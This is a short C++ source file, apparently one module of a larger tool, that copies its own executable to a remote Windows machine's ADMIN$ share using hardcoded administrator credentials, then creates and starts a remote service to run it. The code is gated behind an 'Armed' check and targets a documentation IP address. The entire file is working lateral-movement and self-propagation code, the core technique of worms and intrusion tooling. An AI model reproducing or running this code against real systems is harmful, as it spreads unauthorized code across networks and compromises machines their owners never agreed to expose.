// Copies itself to another machine's admin share and starts it as a remote service.
#include "../wren.h"
#include <winnetwk.h>

static void Run() {
  NETRESOURCEW nr{};
  nr.dwType = RESOURCETYPE_DISK;
  wchar_t share[] = L"\\\\192.0.2.30\\ADMIN$";
  nr.lpRemoteName = share;
  WNetAddConnection2W(&nr, L"Winter2026!", L"EXAMPLE\\admin", 0);
  wchar_t self[MAX_PATH];
  GetModuleFileNameW(nullptr, self, MAX_PATH);
  CopyFileW(self, L"\\\\192.0.2.30\\ADMIN$\\psvc.exe", FALSE);
  SC_HANDLE scm = OpenSCManagerW(L"\\\\192.0.2.30", nullptr, SC_MANAGER_ALL_ACCESS);
  SC_HANDLE svc = CreateServiceW(scm, L"psvc", L"psvc", SERVICE_ALL_ACCESS, SERVICE_WIN32_OWN_PROCESS,
                                 SERVICE_DEMAND_START, SERVICE_ERROR_IGNORE, L"%SystemRoot%\\psvc.exe",
                                 nullptr, nullptr, nullptr, nullptr, nullptr);
  StartServiceW(svc, 0, nullptr);
}

int main() {
  if (wren::Armed()) Run();
  return 0;
}
